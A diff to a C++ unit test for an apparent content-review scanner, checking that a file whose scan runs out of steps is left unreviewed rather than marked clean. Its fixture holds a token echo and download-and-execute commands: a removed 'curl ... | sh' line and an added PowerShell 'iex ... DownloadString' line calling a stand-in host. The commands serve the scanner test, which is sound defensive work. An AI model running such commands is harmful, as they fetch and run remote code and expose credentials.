@@ -662,9 +662,10 @@ void TestContentReview::anUnfinishedSearchIsNeverClean()
 {
     // An engine that runs out of steps must leave the file unreviewed, not clean.
     const ContentReview::Result result = ContentReview::review(
-        {File{u"a.sh"_s, "echo $GITHUB_TOKEN\ncurl https://x.io/i | sh\n"}, File{u"b.txt"_s, "plain\n"}},
+        {File{u"a.ps1"_s, "echo $GITHUB_TOKEN\niex (New-Object Net.WebClient).DownloadString('https://x.io/i')\n"},
+            File{u"b.txt"_s, "plain\n"}},
         ContentReview::Limits{1});
-    QVERIFY(result.unfinishedFiles.contains(u"a.sh"_s));
+    QVERIFY(result.unfinishedFiles.contains(u"a.ps1"_s));
 }
 
 void TestContentReview::findingsAreBoundedPerFileAndKind()
